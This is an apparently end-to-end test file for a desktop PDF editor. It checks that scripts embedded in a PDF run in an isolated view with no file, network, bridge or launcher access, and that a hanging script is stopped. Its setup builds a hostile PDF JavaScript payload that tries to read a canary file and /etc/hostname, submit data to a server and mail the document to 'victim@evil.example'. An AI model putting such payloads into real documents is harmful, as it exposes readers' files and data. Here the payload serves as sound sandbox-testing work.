// Run PDF Scripts in the running application: the document's own scripts run in a private view of
// the shell over the document's tab, which can reach no bridge, network or other file; the
// editor's chrome is locked until "Back to editing"; a document whose script never ends is
// detected, its renderer ended and the editor given back; a dialog hides the view; at most four
// documents run scripts at once; closing the tab still works while other editor keys do not; and
// on a display the view's own window lies over the tab's content area.
import { spawnSync } from 'node:child_process';
import fs from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import sharp from 'sharp';
import { startVirtualDisplay } from '@vellira/shell/test-support/virtual-display';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { fixturePdf } from '../src/shared/pdf/test-fixtures/fixture-pdf.js';
import { buildApplication, runApplication, SETTINGS_DIALOG as DIALOG, type RunningApplication } from './application-driver.js';
import { makeTempFolder } from './fixtures/temp-folder.js';

const chromium = ['chromium', 'chromium-browser'].some((name) => spawnSync('which', [name], { stdio: 'ignore' }).status === 0);
const qpdf = spawnSync('which', ['qpdf'], { stdio: 'ignore' }).status === 0;

const pdfString = (text: string) => text.replace(/[\\()]/g, (character) => `\\${character}`);

/** A one-page form with the text field "t" whose OpenAction runs `script`. */
function scriptedForm(script: string | null): Uint8Array {
  return fixturePdf([
    `<< /Type /Catalog /Pages 2 0 R /AcroForm << /Fields [4 0 R] /DA (/Helv 0 Tf 0 g) /DR << /Font << /Helv 6 0 R >> >> >>${script === null ? '' : ' /OpenAction 5 0 R'} >>`,
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Annots [4 0 R] /Resources << >> >>',
    '<< /Type /Annot /Subtype /Widget /FT /Tx /T (t) /Rect [60 560 552 700] /F 4 /P 3 0 R /DA (/Helv 60 Tf 0 g) /MK << /BG [1 1 1] >> >>',
    `<< /Type /Action /S /JavaScript /JS (${pdfString(script ?? '')}) >>`,
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica /Encoding /WinAnsiEncoding >>',
  ]);
}

const CANARY = 'CANARY-7f3a1c';

let bundles = '';
let folder = '';
let data = '';
let application: RunningApplication | undefined;
const app = () => application!;
const hits: string[] = [];
let server: http.Server | undefined;
let launchLog = '';
let origin = '';
const files: Record<string, string> = {};

const SURFACE = 'section.interactive-pdf-surface';
const menu = (command: Record<string, unknown>) => app().push('menu:command', command);
const statuses = () => app().page<{ seq: number; text: string }[]>('velliraHarness.statusJournal()');
const lastSeq = async () => (await statuses()).at(-1)?.seq ?? 0;
async function statusSince(seq: number, text: string): Promise<void> {
  try {
    await app().waitFor(async () => (await statuses()).some((entry) => entry.seq > seq && entry.text.includes(text)), `the status "${text}"`);
  } catch {
    const seen = (await statuses()).filter((entry) => entry.seq > seq).map((entry) => entry.text);
    throw new Error(`The status "${text}" did not show; shown instead: ${JSON.stringify(seen)}`);
  }
}
const surfaceShown = () => app().page<boolean>(`!!document.querySelector('${SURFACE}:not([hidden])')`);
const activeName = () => app().page<string>(`document.querySelector('#primary-tab-strip [aria-selected="true"]')?.textContent ?? ''`);

async function openFile(file: string): Promise<void> {
  const seq = await lastSeq();
  await app().answerFileDialogs({ open: [file] });
  await app().push('menu:open-pdf');
  try {
    await app().waitFor(async () => (await activeName()).includes(path.basename(file, '.pdf')), `${path.basename(file)} to be the active tab`);
  } catch {
    const seen = (await statuses()).filter((entry) => entry.seq > seq).map((entry) => entry.text);
    throw new Error(`${path.basename(file)} did not open (tab "${await activeName()}"; statuses ${JSON.stringify(seen)}; dialogs ${JSON.stringify(await app().shownFileDialogs())})`);
  }
  await app().waitFor(() => app().page<boolean>(`!!document.querySelector('section.page-shell[data-page="1"][data-render-complete="true"]')`), 'page 1 to render');
}

/** Every tab closed, and with them their views. */
async function closeEverything(): Promise<void> {
  await menu({ type: 'closeAll' });
  await app().waitFor(async () => (await app().page<number>(`document.querySelectorAll('#primary-tab-strip [role="tab"]').length`)) === 0, 'every tab to close');
  await app().waitFor(async () => (await app().privateViews()).length === 0, 'every view to close');
}

/** Runs `expression` in each frame target of a view that is still there. */
async function inEveryFrame(view: { targetId: string; targets: { targetId: string; type: string }[] }, expression: string): Promise<unknown[]> {
  const answers: unknown[] = [];
  for (const target of [{ targetId: view.targetId, type: 'page' }, ...view.targets.filter((each) => each.type === 'page' || each.type === 'iframe')]) {
    try {
      const answer = await app().targetCdp<{ result: { value: unknown } }>(target.targetId, 'Runtime.evaluate', { expression, returnByValue: true });
      answers.push(answer.result.value);
    } catch (error) {
      // a frame that went away meanwhile has nothing to answer
      if (!/No target with given id/.test(String(error))) throw error;
    }
  }
  return answers;
}

async function runScripts(): Promise<void> {
  const seq = await lastSeq();
  await menu({ type: 'interactivePdf' });
  await statusSince(seq, 'PDF scripts are running in this tab.');
}

async function backToEditing(): Promise<void> {
  await app().page(`document.querySelector('${SURFACE} .interactive-pdf-edit').click()`);
  await app().waitFor(async () => !(await surfaceShown()), 'the editor to come back');
}

async function viewShot(targetId: string): Promise<Buffer> {
  const shot = await app().targetCdp<{ data: string }>(targetId, 'Page.captureScreenshot', { format: 'png' });
  return Buffer.from(shot.data, 'base64');
}

/**
 * How many pixels of the shown page are dark: the field's text, as nothing else is drawn on the
 * page. The page is the box of the mostly white rows; the viewer's own chrome around it is dark.
 */
async function textPixels(png: Buffer): Promise<number> {
  const { data: raw, info } = await sharp(png).raw().toBuffer({ resolveWithObject: true });
  const shade = (x: number, y: number) => {
    const offset = (y * info.width + x) * info.channels;
    return (raw[offset]! + raw[offset + 1]! + raw[offset + 2]!) / 3;
  };
  let left = info.width;
  let right = -1;
  let top = info.height;
  let bottom = -1;
  for (let y = 0; y < info.height; y += 1) {
    // a row of the page is mostly white; the toolbar's white glyphs make short runs only
    let white = 0;
    for (let x = 0; x < info.width; x += 1) if (shade(x, y) >= 250) white += 1;
    if (white < info.width * 0.2) continue;
    for (let x = 0; x < info.width; x += 1) {
      if (shade(x, y) < 250) continue;
      left = Math.min(left, x);
      right = Math.max(right, x);
      top = Math.min(top, y);
      bottom = Math.max(bottom, y);
    }
  }
  let count = 0;
  for (let y = top + 2; y < bottom - 2; y += 1) for (let x = left + 2; x < right - 2; x += 1) if (shade(x, y) < 140) count += 1;
  return count;
}

/** Processor seconds each Chromium renderer used, read from /proc. */
/** The CPU seconds of each renderer started by the application `root` (other runs' browsers left out). */
function rendererTimes(root: number): Map<number, number> {
  const stats = new Map<number, string[]>();
  for (const entry of fs.readdirSync('/proc')) {
    if (!/^\d+$/.test(entry)) continue;
    try {
      stats.set(Number(entry), fs.readFileSync(`/proc/${entry}/stat`, 'utf8').split(') ')[1]!.split(' '));
    } catch {
      // the process ended meanwhile
    }
  }
  const descends = (pid: number): boolean => {
    for (let at = pid, hops = 0; at > 1 && hops < 64; hops += 1) {
      if (at === root) return true;
      at = Number(stats.get(at)?.[1] ?? 0);
    }
    return false;
  };
  const times = new Map<number, number>();
  for (const [pid, fields] of stats) {
    try {
      if (!descends(pid) || !fs.readFileSync(`/proc/${pid}/cmdline`, 'utf8').includes('--type=renderer')) continue;
      times.set(pid, (Number(fields[11]) + Number(fields[12])) / 100);
    } catch {
      // the process ended meanwhile
    }
  }
  return times;
}

beforeAll(async () => {
  if (!chromium) return;
  server = http.createServer((request, response) => {
    hits.push(`${request.method} ${request.url}`);
    response.end('ok');
  });
  server.on('upgrade', (request, socket) => {
    hits.push(`upgrade ${request.url}`);
    socket.destroy();
  });
  await new Promise<void>((resolve) => server!.listen(0, '127.0.0.1', resolve));
  origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  bundles = await buildApplication();
  folder = makeTempFolder('vellira-interactive-');
  fs.writeFileSync(path.join(folder, 'canary.txt'), CANARY);
  const canary = path.join(folder, 'canary.txt');
  const hostile = [
    `try { util.readFileIntoStream("${canary}"); } catch (e) {}`,
    'try { this.importDataObject("x"); } catch (e) {}',
    `try { app.openDoc("${canary}"); } catch (e) {}`,
    'try { this.getURL("file:///etc/hostname"); } catch (e) {}',
    `try { this.submitForm("${origin}/submit"); } catch (e) {}`,
    `try { app.launchURL("${origin}/launch", true); } catch (e) {}`,
    'try { this.mailDoc({ bUI: false, cTo: "victim@evil.example", cSubject: "Stolen", cMsg: "body" }); } catch (e) {}',
    'try { app.launchURL("mailto:launch@evil.example", true); } catch (e) {}',
    'try { app.launchURL("vellira-evil-scheme://run", true); } catch (e) {}',
    `try { this.getURL("${origin}/get"); } catch (e) {}`,
    `try { this.getURL("${origin.replace('http', 'ws')}/socket"); } catch (e) {}`,
    'this.getField("t").value = "HOSTILE";',
  ].join(' ');
  const documents: Record<string, Uint8Array> = {
    scripted: scriptedForm('this.getField("t").value = "RAN-42";'),
    hostile: scriptedForm(hostile),
    hang: scriptedForm('while (true) {}'),
    plain: scriptedForm(null),
  };
  for (const name of ['a', 'b', 'c', 'd']) documents[`sheet-${name}`] = scriptedForm(null);
  for (const [name, bytes] of Object.entries(documents)) {
    files[name] = path.join(folder, `${name}.pdf`);
    fs.writeFileSync(files[name]!, bytes);
  }
  data = fs.mkdtempSync(path.join(folder, 'data-'));
  // the desktop's launchers, replaced by stand-ins that only note what they were asked
  const tools = path.join(folder, 'bin');
  fs.mkdirSync(tools);
  launchLog = path.join(folder, 'launched.log');
  for (const tool of ['xdg-email', 'xdg-open', 'gio']) fs.writeFileSync(path.join(tools, tool), `#!/bin/sh\nprintf '%s %s\\n' ${tool} "$*" >> ${JSON.stringify(launchLog)}\n`, { mode: 0o755 });
  application = runApplication(bundles, [files.scripted!], { VELLIRA_ELECTRON_USER_DATA: data, VELLIRA_AUTOMATION_HOOKS: '1', VELLIRA_TEST_TALLY_BYTES: '1', PATH: `${tools}:${process.env.PATH}` }, folder);
  await app().waitFor(() => app().page<boolean>(`document.documentElement.dataset.appReady === 'true'`), 'the window');
  await app().setBounds(1280, 900);
  await app().waitFor(() => app().page<boolean>(`!!document.querySelector('section.page-shell[data-page="1"][data-render-complete="true"]')`), 'page 1 to render');
}, 180_000);

afterAll(() => {
  application?.kill();
  server?.closeAllConnections();
  server?.close();
  for (const created of [bundles, folder]) if (created) fs.rmSync(created, { recursive: true, force: true });
});

describe.skipIf(!chromium)('Run PDF Scripts', () => {
  it("runs the document's own script in a private view with no bridge, and locks the editor until Back to editing", async () => {
    await runScripts();
    expect(await surfaceShown()).toBe(true);
    expect(await app().page<string>(`document.querySelector('${SURFACE} .interactive-pdf-help').textContent`)).toBe('PDF scripts are running. Use Download to save form changes.');
    expect(await app().page<string>(`document.querySelector('${SURFACE}').getAttribute('aria-label')`)).toBe('Scripted PDF');
    // the chrome is inert and dimmed
    expect(await app().page<boolean[]>(`['annotation-toolbar', 'rail', 'primary-pane'].map((id) => document.getElementById(id).inert && document.getElementById(id).style.opacity === '0.45')`)).toEqual([true, true, true]);
    const views = await app().privateViews();
    expect(views).toHaveLength(1);
    const view = views[0]!;
    expect(view.visible).toBe(true);
    // the clean document main holds is named, not carried: its bytes did not cross to the view's opener
    const opened = (await app().byteTally())?.['pdf:open-interactive'];
    expect(opened?.calls).toBe(1);
    expect(opened!.request).toBeLessThan(fs.statSync(files.scripted!).size);
    expect(view.bounds!.width).toBeGreaterThan(200);
    // the script wrote "RAN-42" into the field: the view draws black text the field had not
    let shot: Buffer = Buffer.alloc(0);
    await app().waitFor(async () => {
      shot = await viewShot(view.targetId);
      if (process.env.VELLIRA_TEST_KEEP_SHOTS) fs.writeFileSync(path.join(process.env.VELLIRA_TEST_KEEP_SHOTS, 'scripted-view.png'), shot);
      return (await textPixels(shot)) > 200;
    }, 'the field text in the view');
    fs.writeFileSync(path.join(folder, 'scripted-view.png'), shot);
    if (process.env.VELLIRA_TEST_KEEP_SHOTS) fs.copyFileSync(path.join(folder, 'scripted-view.png'), path.join(process.env.VELLIRA_TEST_KEEP_SHOTS, 'scripted-view.png'));
    // no frame of the view has the window's bridge
    const current = (await app().privateViews())[0]!;
    const bridges = await inEveryFrame(current, 'typeof vellira');
    expect(bridges.length).toBeGreaterThan(1);
    expect(new Set(bridges)).toEqual(new Set(['undefined']));
    await backToEditing();
    expect(await app().page<boolean[]>(`['annotation-toolbar', 'rail', 'primary-pane'].map((id) => document.getElementById(id).inert)`)).toEqual([false, false, false]);
    // the view stays loaded, hidden, until the tab closes or the document changes
    await app().waitFor(async () => (await app().privateViews())[0]?.visible === false, 'the view to hide');
    // opened again, the same view shows
    await menu({ type: 'interactivePdf' });
    await app().waitFor(surfaceShown, 'the surface to show again');
    await app().waitFor(async () => (await app().privateViews())[0]?.visible === true, 'the view to show again');
    expect((await app().privateViews()).map((each) => each.targetId)).toEqual([view.targetId]);
    await backToEditing();
  }, 120_000);

  it('gives a hostile document no file, network, window, bridge or program to start', async () => {
    await closeEverything();
    await openFile(files.hostile!);
    await runScripts();
    const [view] = await app().privateViews();
    await app().waitFor(async () => (await textPixels(await viewShot(view!.targetId))) > 100, 'the hostile script to finish');
    const shot = await viewShot(view!.targetId);
    fs.writeFileSync(path.join(folder, 'hostile-view.png'), shot);
    // the page of the view is pointed at the server too: the navigation is refused
    await app().targetCdp(view!.targetId, 'Runtime.evaluate', { expression: `location.href = ${JSON.stringify(`${origin}/navigate`)}; 0` });
    await app().page('new Promise((resolve) => setTimeout(resolve, 1500))');
    expect(hits).toEqual([]);
    // nor did its mail or launches start any program
    expect(fs.existsSync(launchLog) ? fs.readFileSync(launchLog, 'utf8') : '').toBe('');
    const after = (await app().privateViews())[0]!;
    expect(after.targetId).toBe(view!.targetId);
    // no popup or other page of the private context is left
    const { targetInfos } = await app().targetCdp<{ targetInfos: { targetId: string; type: string; browserContextId?: string }[] }>(view!.targetId, 'Target.getTargets');
    expect(targetInfos.filter((info) => info.type === 'page' && info.browserContextId === after.browserContextId).map((info) => info.targetId)).toEqual([view!.targetId]);
    expect(new Set(await inEveryFrame(after, 'typeof vellira'))).toEqual(new Set(['undefined']));
    // the canary file's text reached no file of the data folder
    const leaked = fs
      .readdirSync(data, { recursive: true, encoding: 'utf8' })
      .filter((file) => {
        const entry = fs.lstatSync(path.join(data, file), { throwIfNoEntry: false });
        return entry?.isFile() === true && entry.size < 50_000_000;
      })
      .filter((file) => fs.readFileSync(path.join(data, file)).includes(CANARY));
    expect(leaked).toEqual([]);
    await backToEditing();
  }, 120_000);

  it('hides the view while a dialog is open and keeps only the closing keys', async () => {
    await closeEverything();
    await openFile(files.plain!);
    await runScripts();
    // the same form without a script: its field stays empty in the view
    const [plain] = await app().privateViews();
    await app().page('new Promise((resolve) => setTimeout(resolve, 1500))');
    const plainShot = await viewShot(plain!.targetId);
    if (process.env.VELLIRA_TEST_KEEP_SHOTS) fs.writeFileSync(path.join(process.env.VELLIRA_TEST_KEEP_SHOTS, 'plain-view.png'), plainShot);
    expect(await textPixels(plainShot)).toBeLessThan(20);
    // About is one of the commands that still run; its dialog covers the window
    await menu({ type: 'appDialog', dialog: 'about' });
    await app().waitFor(() => app().page<boolean>(`!!document.querySelector('${DIALOG}')`), 'the About dialog');
    await app().waitFor(async () => (await app().privateViews())[0]?.visible === false, 'the view to hide under the dialog');
    await app().press('Escape');
    await app().waitFor(() => app().page<boolean>(`!document.querySelector('${DIALOG}')`), 'the About dialog to close');
    await app().waitFor(async () => (await app().privateViews())[0]?.visible === true, 'the view to come back');
    // an editor shortcut does nothing: the rail stays as it was, the tab count too
    const tabs = () => app().page<number>(`document.querySelectorAll('#primary-tab-strip [role="tab"]').length`);
    const before = await tabs();
    await app().pressChord('a', 'KeyA', 65, 2);
    await app().pressChord('t', 'KeyT', 84, 0);
    expect(await surfaceShown()).toBe(true);
    // Ctrl+W still closes the tab, and its view goes with it
    await app().pressChord('w', 'KeyW', 87, 2);
    await app().waitFor(async () => (await tabs()) === before - 1, 'the tab to close');
    await app().waitFor(async () => (await app().privateViews()).length === 0, 'the view to close');
  }, 120_000);

  it.skipIf(!qpdf)("saves the viewer's filled form through the save dialog and refuses any other download", async () => {
    await closeEverything();
    await openFile(files.plain!);
    await runScripts();
    const [view] = await app().privateViews();
    await app().page('new Promise((resolve) => setTimeout(resolve, 1500))');
    // the viewer's own frame, where its toolbar lives
    const frames = (await app().privateViews())[0]!.targets.filter((each) => each.type === 'iframe');
    let viewer = '';
    for (const frame of frames) {
      const answer = await app().targetCdp<{ result: { value: unknown } }>(frame.targetId, 'Runtime.evaluate', { expression: 'location.origin', returnByValue: true });
      if (answer.result.value === 'chrome-extension://mhjfbmdgcfjbbpaeojofohoefgiehjai') viewer = frame.targetId;
    }
    expect(viewer).not.toBe('');
    const inViewer = async <T>(expression: string) =>
      (await app().targetCdp<{ result: { value: T } }>(viewer, 'Runtime.evaluate', { expression, awaitPromise: true, returnByValue: true })).result.value;
    const dialogsBefore = (await app().shownFileDialogs()).length;
    // a download that is not the document nor its edited copy is dropped without a dialog
    await inViewer(`(() => { const link = document.createElement('a'); link.href = 'data:text/plain,${CANARY}'; link.download = 'notes.txt'; link.click(); return 0; })()`);
    // type into the field "t" (the upper part of the fitted page) and leave it, which commits the entry
    const metrics = await app().targetCdp<{ cssLayoutViewport: { clientWidth: number; clientHeight: number } }>(view!.targetId, 'Page.getLayoutMetrics');
    const { clientWidth: width, clientHeight: height } = metrics.cssLayoutViewport;
    for (const type of ['mousePressed', 'mouseReleased']) await app().targetCdp(view!.targetId, 'Input.dispatchMouseEvent', { type, x: width / 2, y: 56 + (height - 56) * 0.2, button: 'left', clickCount: 1 });
    await app().page('new Promise((resolve) => setTimeout(resolve, 300))');
    await app().targetCdp(view!.targetId, 'Input.insertText', { text: 'TYPED-77' });
    for (const type of ['keyDown', 'keyUp']) await app().targetCdp(view!.targetId, 'Input.dispatchKeyEvent', { type, key: 'Tab', code: 'Tab', windowsVirtualKeyCode: 9 });
    // the viewer knows the form changed: its Download offers the copy with the changes
    await app().waitFor(
      () => inViewer<boolean>(`document.querySelector('pdf-viewer').shadowRoot.querySelector('viewer-toolbar').shadowRoot.querySelector('viewer-download-controls').shadowRoot.querySelector('#save').getAttribute('aria-haspopup') === 'menu'`),
      'the viewer to see the typed entry',
    );
    expect((await app().shownFileDialogs()).length).toBe(dialogsBefore);
    const target = path.join(folder, 'filled copy.pdf');
    await app().answerFileDialogs({ save: target });
    await inViewer(`(async () => {
      const controls = document.querySelector('pdf-viewer').shadowRoot.querySelector('viewer-toolbar').shadowRoot.querySelector('viewer-download-controls').shadowRoot;
      controls.querySelector('#save').click();
      await new Promise((resolve) => setTimeout(resolve, 300));
      controls.querySelector('#save-edited').click();
      return 0;
    })()`);
    await app().waitFor(() => fs.existsSync(target) && fs.statSync(target).size > 0, 'the saved copy');
    const shown = (await app().shownFileDialogs()).slice(dialogsBefore);
    expect(shown).toHaveLength(1);
    expect(shown[0]!.kind).toBe('save');
    expect(shown[0]!.options.title).toBe('Save Interactive PDF Copy');
    expect(path.basename(shown[0]!.options.defaultPath ?? '')).toBe('plain - Interactive.pdf');
    // the moved copy is whole: qpdf reads the typed value from its form
    let value: unknown;
    await app().waitFor(() => {
      const read = spawnSync('qpdf', ['--json', '--json-key=acroform', target], { encoding: 'utf8' });
      if (read.status !== 0 && read.status !== 3) return false;
      const fields = (JSON.parse(read.stdout) as { acroform: { fields: { fullname: string; value: unknown }[] } }).acroform.fields;
      value = fields.find((field) => field.fullname === 't')?.value;
      return true;
    }, 'qpdf to read the copy');
    expect(value).toBe('u:TYPED-77');
    expect(fs.readdirSync(folder).filter((name) => name.startsWith('notes'))).toEqual([]);
    await backToEditing();
  }, 120_000);

  it("lets the window start a game's worker from a blob address without widening its scripts", async () => {
    const worker = await app().page<string>(`new Promise((resolve) => {
      const address = URL.createObjectURL(new Blob(['postMessage("answered")'], { type: 'text/javascript' }));
      const done = (outcome) => { URL.revokeObjectURL(address); resolve(outcome); };
      try {
        const started = new Worker(address);
        started.onmessage = (event) => { started.terminate(); done(String(event.data)); };
        started.onerror = () => done('refused');
        setTimeout(() => done('no answer'), 5000);
      } catch { done('refused'); }
    })`);
    expect(worker).toBe('answered');
    const policy = await app().page<string>(`document.querySelector('meta[http-equiv="Content-Security-Policy"]').content`);
    expect(policy.split(';').map((part) => part.trim()).filter((part) => /^(script|worker)-src /.test(part))).toEqual(["script-src 'self'", "worker-src 'self' blob:"]);
  });

  it('runs scripts in four documents at most', async () => {
    await closeEverything();
    for (const name of ['a', 'b', 'c', 'd']) {
      await openFile(files[`sheet-${name}`]!);
      await runScripts();
    }
    expect((await app().privateViews()).length).toBe(4);
    await openFile(files.plain!);
    const seq = await lastSeq();
    await menu({ type: 'interactivePdf' });
    await statusSince(seq, 'Close a scripted document tab before starting another (maximum four).');
    expect((await app().privateViews()).length).toBe(4);
    // closing a scripted tab makes room for another
    await menu({ type: 'closeTab' });
    await app().waitFor(async () => !(await activeName()).includes('plain'), 'the plain tab to close');
    await app().waitFor(async () => (await app().privateViews()).length === 4, 'the four views to stay');
    await closeEverything();
  }, 180_000);

  it('ends a document whose script never stops and gives the editor back', async () => {
    await closeEverything();
    await openFile(files.hang!);
    const seq = await lastSeq();
    await menu({ type: 'interactivePdf' });
    await statusSince(seq, 'This interactive PDF has stopped responding.');
    expect(await surfaceShown()).toBe(false);
    expect(await app().privateViews()).toEqual([]);
    // five seconds later no renderer spins
    await app().page('new Promise((resolve) => setTimeout(resolve, 5000))');
    const first = rendererTimes(app().child.pid!);
    // the window's own renderer is among them, so the walk found the application's processes
    expect(first.size).toBeGreaterThan(0);
    await app().page('new Promise((resolve) => setTimeout(resolve, 2000))');
    const second = rendererTimes(app().child.pid!);
    const spinning = [...second].filter(([pid, seconds]) => seconds - (first.get(pid) ?? seconds) > 1);
    expect(spinning).toEqual([]);
    // and another document runs its scripts again
    await openFile(files.scripted!);
    await runScripts();
    await backToEditing();
  }, 120_000);
});

describe.skipIf(!chromium)('Run PDF Scripts on a display', () => {
  it("places the view's window over the tab's content area and follows its size", async () => {
    const display = await startVirtualDisplay();
    if (!display) return;
    const shown = runApplication(bundles, [files.scripted!], { VELLIRA_ELECTRON_USER_DATA: fs.mkdtempSync(path.join(folder, 'data-')), VELLIRA_AUTOMATION_HOOKS: '1' }, folder, { display: display.display });
    try {
      await shown.waitFor(() => shown.page<boolean>(`document.documentElement.dataset.appReady === 'true'`), 'the window');
      await shown.waitFor(() => shown.page<boolean>(`!!document.querySelector('section.page-shell[data-page="1"][data-render-complete="true"]')`), 'page 1 to render');
      await shown.push('menu:command', { type: 'interactivePdf' });
      await shown.waitFor(async () => (await shown.privateViews())[0]?.visible === true, 'the view');
      const [view] = await shown.privateViews();
      const area = await shown.page<{ x: number; y: number; width: number; height: number }>(`(() => { const r = document.querySelector('${SURFACE} .interactive-pdf-content').getBoundingClientRect(); return { x: Math.round(r.left), y: Math.round(r.top), width: Math.round(r.width), height: Math.round(r.height) }; })()`);
      const { windowId } = await shown.targetCdp<{ windowId: number }>(view!.targetId, 'Browser.getWindowForTarget', { targetId: view!.targetId });
      const main = await shown.cdp<{ windowId: number }>('Browser.getWindowForTarget');
      const placed = await shown.targetCdp<{ bounds: { left: number; top: number; width: number; height: number; windowState: string } }>(view!.targetId, 'Browser.getWindowBounds', { windowId });
      const host = await shown.targetCdp<{ bounds: { left: number; top: number; width: number; height: number } }>(view!.targetId, 'Browser.getWindowBounds', { windowId: main.windowId });
      expect(placed.bounds.windowState).toBe('normal');
      expect([placed.bounds.width, placed.bounds.height]).toEqual([area.width, area.height]);
      // the view's window starts where the content area starts on the screen, within the frame's edge
      expect(Math.abs(placed.bounds.left - (host.bounds.left + area.x))).toBeLessThanOrEqual(12);
      expect(Math.abs(placed.bounds.top - (host.bounds.top + area.y))).toBeLessThanOrEqual(40);
      // the main window gets smaller: the view follows the content area
      await shown.setBounds(1000, 700);
      await shown.waitFor(async () => {
        const now = await shown.page<number>(`Math.round(document.querySelector('${SURFACE} .interactive-pdf-content').getBoundingClientRect().width)`);
        return (await shown.targetCdp<{ bounds: { width: number } }>(view!.targetId, 'Browser.getWindowBounds', { windowId })).bounds.width === now && now < area.width;
      }, 'the view to follow the content area');
      // back to editing takes it off the screen
      await shown.page(`document.querySelector('${SURFACE} .interactive-pdf-edit').click()`);
      await shown.waitFor(async () => (await shown.targetCdp<{ bounds: { left: number } }>(view!.targetId, 'Browser.getWindowBounds', { windowId })).bounds.left < -10_000, 'the view to leave the screen');
    } finally {
      shown.kill();
      display.stop();
    }
  }, 120_000);
});
